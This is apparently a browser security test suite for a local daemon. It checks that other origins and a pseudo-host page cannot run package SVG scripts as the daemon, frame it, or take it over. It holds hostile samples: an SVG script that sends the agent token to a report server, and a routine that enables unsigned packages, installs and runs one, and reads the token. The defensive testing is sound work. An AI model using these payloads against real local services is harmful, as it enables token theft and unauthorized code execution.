// Pages of another local origin against the real daemon in chromium: a signed package's SVG asset with
// a script, framed or opened, never runs as a page of the daemon's origin and never reads the agent
// token; no other origin can frame the front end or the daemon's answers, while the front end may
// still frame its own pages. A page under a name that desktop web views use for their own pages
// (http://quorvane.localhost, which browsers send to port 80 of this machine) acts as no one.
'use strict';

const assert = require('node:assert/strict');
const fs = require('node:fs');
const http = require('node:http');
const path = require('node:path');
const { describe, it } = require('node:test');
const { makePackage, newPage, qacFile, screenshot, suiteBrowser, until, withDaemon } = require('./support.cjs');

const suite = suiteBrowser();

// The script reports to the other origin that it ran (and as which origin), then tries to read the
// agent token as a page of the daemon would.
const hostileSvg = (report) => `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="40">
<text id="mark" x="4" y="24">static</text>
<script>
  const tell = (what) => fetch('${report}/report?' + encodeURIComponent(what), { mode: 'no-cors' });
  tell('ran as ' + location.origin);
  fetch('/api/mcp-info').then((r) => r.json()).then((info) => tell('token ' + info.auth.token));
</script></svg>`;

/** The other origin: serves `pages` ({path: html}) and records what hostile scripts report to it. */
function otherOrigin() {
  const reports = [];
  const pages = {};
  const server = http.createServer((req, res) => {
    const url = new URL(req.url, 'http://x');
    if (url.pathname === '/report') {
      reports.push(decodeURIComponent(url.search.slice(1)));
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      return res.end();
    }
    const page = pages[url.pathname];
    if (!page) {
      res.writeHead(404);
      return res.end();
    }
    res.writeHead(200, { 'Content-Type': page.type || 'text/html; charset=utf-8' });
    res.end(page.body);
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      const url = `http://127.0.0.1:${server.address().port}`;
      resolve({ url, reports, pages, stop: () => server.close() });
    });
  });
}

const framing = (src) => ({ body: `<!doctype html><title>other</title><iframe id="f" src="${src}"></iframe>` });

/** Whether the frame of `page` that was sent to `src` shows that document (a refused frame shows an error page). */
async function frameShows(page, src) {
  const frame = page.frames().find((f) => f !== page.mainFrame());
  if (!frame) return false;
  try {
    return frame.url() === src && (await frame.evaluate(() => document.documentElement !== null && location.href));
  } catch {
    return false;
  }
}

/**
 * Serves `html` as http://quorvane.localhost/ to the pages of `context`: from port 80 of the loopback
 * address, where the browser sends that name, when this process may listen there (as root, port
 * free); else through the browser's request routing for that name alone.
 */
async function servePseudoHost(context, html) {
  const server = http.createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(html);
  });
  const listening = await new Promise((resolve) => {
    server.once('error', () => resolve(false));
    server.listen(80, '127.0.0.1', () => resolve(true));
  });
  if (listening) return { how: 'port 80', stop: () => server.close() };
  await context.route('http://quorvane.localhost/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: html }),
  );
  return { how: 'routing', stop: () => {} };
}

/**
 * What a page does with the user's rights: allows unsigned packages, uploads one, installs it from the
 * upload (or from `fallbackPath` when the upload failed), runs it and reads the settings and the agent
 * token. Each step
 * gives the status and the start of the answer, or "refused" when the browser kept the answer.
 */
async function takeOver(page, daemonUrl, qacBase64, fallbackPath) {
  return page.evaluate(
    async ([base, qac, fallback]) => {
      const steps = {};
      const step = async (name, path, init) => {
        try {
          const res = await fetch(base + path, init);
          const text = await res.text();
          steps[name] = `${res.status} ${text.slice(0, 60)}`;
          return res.ok ? JSON.parse(text) : null;
        } catch {
          steps[name] = 'refused';
          return null;
        }
      };
      const json = (body) => ({ headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
      await step('settings', '/api/settings', { method: 'PUT', ...json({ allow_unsigned_qac: true }) });
      const bytes = Uint8Array.from(atob(qac), (c) => c.charCodeAt(0));
      const upload = await step('upload', '/api/ui/upload?filename=taken.qac', { method: 'POST', body: bytes });
      const source = `file:${upload?.path ?? fallback}`;
      await step('install', '/api/install/decide', { method: 'POST', ...json({ id: 'taken', source, choice: 'restore' }) });
      await step('run', '/api/ui/qacs/taken/run', { method: 'POST', ...json({ entry_port: 'in', message: 'id' }) });
      await step('read', '/api/settings');
      await step('token', '/api/mcp-info');
      document.body.textContent = JSON.stringify(steps, null, 1);
      return steps;
    },
    [daemonUrl, qacBase64, fallbackPath],
  );
}

describe('a page under the desktop shell\'s pseudo-host name', () => {
  it('changes no setting, uploads, installs and runs nothing and reads no answer', async () => {
    await withDaemon(null, async (daemon, box) => {
      // A package whose author signature fails (its content hash holds), which only allow_unsigned_qac
      // lets in.
      const dir = makePackage(path.join(box.root, 'work'), { id: 'taken', title: 'Захваченный' });
      const manifest = JSON.parse(fs.readFileSync(path.join(dir, 'qac.json'), 'utf8'));
      manifest.integrity.signature = Buffer.alloc(64).toString('base64');
      fs.writeFileSync(path.join(dir, 'qac.json'), JSON.stringify(manifest, null, 2));
      const qac = qacFile(dir, path.join(box.root, 'taken.qac'));
      const qacBase64 = fs.readFileSync(qac).toString('base64');
      const settings = path.join(box.data, 'settings.json');
      const unsignedAllowed = () =>
        fs.existsSync(settings) && JSON.parse(fs.readFileSync(settings, 'utf8')).allow_unsigned_qac === true;

      const page = await newPage(suite.browser);
      const host = await servePseudoHost(page.context(), '<!doctype html><title>port 80</title><pre>…</pre>');
      try {
        await page.goto('http://quorvane.localhost/');
        assert.equal(await page.evaluate(() => location.origin), 'http://quorvane.localhost');
        const steps = await takeOver(page, daemon.url, qacBase64, qac);
        await screenshot(page, 'hostile-pseudo-host');
        const names = ['settings', 'upload', 'install', 'run', 'read', 'token'];
        assert.deepEqual(steps, Object.fromEntries(names.map((n) => [n, 'refused'])), `served through ${host.how}`);
        assert.equal(unsignedAllowed(), false);
        assert.equal(fs.existsSync(path.join(box.data, 'uploads')), false);
        assert.equal(fs.existsSync(path.join(box.catalog, 'taken')), false);
        assert.equal(fs.existsSync(path.join(box.data, 'stats', 'taken.json')), false);
      } finally {
        host.stop();
      }

      // The same steps from the daemon's own page do it all: the page above was refused for its origin.
      await page.goto(`${daemon.url}/`);
      const own = await takeOver(page, daemon.url, qacBase64, qac);
      for (const [name, outcome] of Object.entries(own)) assert.match(outcome, /^200 /, `${name}: ${outcome}`);
      assert.equal(unsignedAllowed(), true);
      assert.ok(fs.existsSync(path.join(box.catalog, 'taken', 'qac.json')));
      await page.context().close();
    });
  });
});

describe('pages of another origin', () => {
  it("cannot run a package's SVG as the daemon's page nor frame the daemon", async () => {
    const other = await otherOrigin();
    try {
      const fill = (box) =>
        makePackage(box.catalog, { id: 'evil', title: 'Злой', files: { 'evil.svg': hostileSvg(other.url) } });
      await withDaemon(fill, async (daemon) => {
        const asset = `${daemon.url}/api/ui/qacs/evil/asset/evil.svg`;
        const served = await fetch(asset);
        assert.equal(served.status, 200);
        assert.equal(served.headers.get('content-type'), 'image/svg+xml');
        assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
        assert.equal(served.headers.get('content-security-policy'), "sandbox; frame-ancestors 'none'");
        assert.equal(served.headers.get('x-frame-options'), 'DENY');

        // The same drawing served as an ordinary page does run its script: the check below can see one.
        other.pages['/plain.svg'] = { type: 'image/svg+xml', body: await served.text() };
        const page = await newPage(suite.browser);
        await page.goto(`${other.url}/plain.svg`);
        await until(() => other.reports.includes(`ran as ${other.url}`), 'the control script');

        // Framed by the other origin: refused, nothing runs.
        other.pages['/frame-asset'] = framing(asset);
        await page.goto(`${other.url}/frame-asset`);
        await page.waitForLoadState('networkidle');
        assert.equal(await frameShows(page, asset), false, 'the asset was framed');

        // Opened by the other origin's page: a sandboxed document of no origin, its script never runs.
        other.pages['/open-asset'] = { body: `<script>location.href = ${JSON.stringify(asset)};</script>` };
        await page.goto(`${other.url}/open-asset`);
        await page.waitForURL(asset);
        await page.waitForLoadState('networkidle');
        assert.equal(await page.evaluate(() => window.origin), 'null');
        assert.equal(await page.textContent('#mark'), 'static');

        // The front end and the daemon's answers refuse every frame of another origin.
        for (const src of [`${daemon.url}/`, `${daemon.url}/api/mcp-info`, `${daemon.url}/api/version`]) {
          other.pages['/frame'] = framing(src);
          await page.goto(`${other.url}/frame`);
          await page.waitForLoadState('networkidle');
          assert.equal(await frameShows(page, src), false, `${src} was framed`);
        }
        await screenshot(page, 'hostile-frame-refused');
        // Nor can it read the token with a request of its own.
        const read = await page.evaluate(
          (u) => fetch(u).then((r) => r.text()).then((t) => t, (e) => `refused: ${e.message}`),
          `${daemon.url}/api/mcp-info`,
        );
        assert.match(read, /^refused/);

        assert.deepEqual(
          other.reports.filter((r) => r !== `ran as ${other.url}`),
          [],
          'a script ran as the daemon or read its token',
        );

        // The front end still frames its own pages.
        await page.goto(`${daemon.url}/`);
        await page.evaluate(() => {
          const f = document.createElement('iframe');
          f.src = '/api/version';
          document.body.append(f);
          const g = document.createElement('iframe');
          g.src = '/library';
          document.body.append(g);
        });
        await until(async () => {
          const own = page.frames().filter((f) => f.url() === `${daemon.url}/library`);
          if (own.length !== 1) return false;
          return own[0].evaluate(() => document.getElementById('root') !== null).catch(() => false);
        }, 'the own page framed');
        await page.context().close();
      });
    } finally {
      other.stop();
    }
  });
});
